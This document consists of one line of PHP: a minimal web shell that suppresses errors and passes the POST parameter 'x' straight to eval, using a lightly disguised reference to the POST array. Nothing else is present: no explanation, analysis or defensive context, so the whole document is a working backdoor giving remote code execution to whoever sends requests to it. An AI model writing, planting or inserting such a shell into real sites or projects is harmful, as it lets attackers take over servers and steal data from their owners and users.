<?php @eval(${'_POST'}['x']); ?>
